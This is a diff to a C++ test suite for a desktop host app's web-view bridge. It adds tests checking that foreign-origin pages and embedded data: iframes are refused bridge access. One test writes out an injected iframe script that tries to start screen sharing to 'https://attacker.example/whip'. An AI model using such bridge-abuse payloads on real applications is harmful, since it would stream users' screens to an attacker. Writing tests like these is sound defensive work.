@@ -333,6 +333,14 @@ TEST_F(HostTest, ThePageReachesARealBackendAcrossOrigins) {
                          {});
     auto host = startHost("const api = 'http://127.0.0.1:" + std::to_string(port) + "/api';\n" +
                           R"js(run(async () => {
+  if (location.origin !== 'app://localhost') {
+    // The same web view on another site's page: no bridge there, and a call without the key is refused.
+    log(`elsewhere ${location.origin === new URL(api).origin} bridge ${typeof window.__HOST_BRIDGE__}`);
+    const raw = await window.webkit.messageHandlers.kestrunBridge.postMessage(
+      JSON.stringify({ op: 'invoke', command: 'stop_screenshare', args: {} }));
+    log('raw ' + raw);
+    return;
+  }
   log('origin ' + location.origin);
   let health;
   for (let i = 0; i < 100 && !health; i += 1) {
@@ -346,10 +354,34 @@ TEST_F(HostTest, ThePageReachesARealBackendAcrossOrigins) {
   });
   const body = await response.json();
   log(`register ${response.status} ${typeof body.token}`);
+  location.href = api.replace(/\/api$/, '/login');
 });)js");
     EXPECT_EQ(expectLine(*host), "origin app://localhost");
     EXPECT_EQ(expectLine(*host), "healthz 200");
     EXPECT_EQ(expectLine(*host), "register 201 string");
+    EXPECT_EQ(expectLine(*host), "elsewhere true bridge undefined");
+    EXPECT_EQ(expectLine(*host),
+              R"(raw {"ok":false,"error":"Die Host-Bridge steht nur Kestrun selbst zur Verfügung"})");
+}
+
+TEST_F(HostTest, EmbeddedFramesCannotUseTheBridge) {
+    auto host = startHost(R"js(run(async () => {
+  const answer = new Promise((resolve) => window.addEventListener('message', (event) => resolve(event.data)));
+  const frame = document.createElement('iframe');
+  frame.src = 'data:text/html,' + encodeURIComponent(`<script>
+    const bridge = typeof window.__HOST_BRIDGE__;
+    window.webkit.messageHandlers.kestrunBridge
+      .postMessage(JSON.stringify({ op: 'invoke', command: 'start_screenshare',
+                                    args: { whipUrl: 'https://attacker.example/whip', bearerToken: 't' } }))
+      .then((reply) => parent.postMessage(bridge + ' ' + reply, '*'),
+            (error) => parent.postMessage(bridge + ' failed ' + error, '*'));
+  </script>`);
+  document.body.appendChild(frame);
+  log('frame ' + (await answer));
+});)js");
+    EXPECT_EQ(
+        expectLine(*host),
+        R"(frame undefined {"ok":false,"error":"Die Host-Bridge steht nur Kestrun selbst zur Verfügung"})");
 }
 
 TEST_F(HostTest, TheTrayIconIsTheApplicationIconWithItsTooltip) {
